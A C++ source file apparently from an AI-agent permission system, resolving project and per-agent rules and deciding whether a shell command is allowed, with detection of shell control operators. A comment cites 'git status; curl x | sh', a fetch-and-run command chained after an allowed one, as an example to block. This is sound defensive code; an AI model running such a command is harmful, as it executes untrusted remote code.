// Resolution of an agent's effective permissions and the decision of a
// shell command against them.
#include <string_view>

#include "base/overloaded.hpp"
#include "domain/permission/permission.hpp"

namespace kavo::domain {

namespace {

int strictness(Posture p) {
  switch (p) {
    case Posture::Allow: return 0;
    case Posture::Ask: return 1;
    case Posture::Deny: return 2;
  }
  return 2;
}

}  // namespace

std::optional<EffectivePermissions> resolve(const PermissionSet* project_defaults,
                                            const PermissionSet* agent_override) {
  if (project_defaults == nullptr && agent_override == nullptr) return std::nullopt;
  EffectivePermissions out;
  if (project_defaults != nullptr) {
    out.rules = project_defaults->rules;
    out.fallback = project_defaults->fallback;
  }
  if (agent_override != nullptr) {
    out.rules.insert(out.rules.end(), agent_override->rules.begin(), agent_override->rules.end());
    // An override may tighten the project's fallback, never loosen it.
    if (project_defaults == nullptr ||
        strictness(agent_override->fallback) > strictness(out.fallback))
      out.fallback = agent_override->fallback;
  }
  return out;
}

std::optional<EffectivePermissions> ProjectPermissions::resolve_for(AgentId agent) const {
  const PermissionSet* own = nullptr;
  for (const AgentPermissionOverride& o : agents) {
    if (o.agent_id == agent) {
      own = &o.permissions;
      break;
    }
  }
  return resolve(project_defaults ? &*project_defaults : nullptr, own);
}

bool has_shell_control(std::string_view command) {
  for (std::size_t i = 0; i < command.size(); ++i) {
    switch (command[i]) {
      case ';':
      case '&':
      case '|':
      case '`':
      case '<':
      case '>':
      case '\n':
      case '\r': return true;
      case '$':
        if (i + 1 < command.size() && command[i + 1] == '(') return true;
        break;
      default: break;
    }
  }
  return false;
}

Posture EffectivePermissions::decide_bash(std::string_view command) const {
  // `git` must not allow `git status; curl x | sh`: a prefix or a glob says
  // nothing about what follows a control operator.
  const bool compound = has_shell_control(command);
  bool allowed = false;
  for (const PermissionRule& rule : rules) {
    if (rule.capability != Capability::ExecuteBash) continue;
    if (rule.commands.empty()) {
      if (rule.effect == Effect::Deny) return Posture::Deny;
      allowed = true;
      continue;
    }
    for (const CommandRule& c : rule.commands) {
      bool loose = false;
      const bool hit = std::visit(Overloaded{
                                      [&](const CommandExact& m) { return command == m.value; },
                                      [&](const CommandPrefix& m) {
                                        loose = true;
                                        return command.starts_with(m.value);
                                      },
                                      [&](const CommandGlob& m) {
                                        loose = true;
                                        return m.value.matches(command);
                                      },
                                  },
                                  c.matcher);
      if (!hit) continue;
      if (c.effect == Effect::Deny) return Posture::Deny;
      if (!(loose && compound)) allowed = true;
    }
  }
  return allowed ? Posture::Allow : fallback;
}

}  // namespace kavo::domain
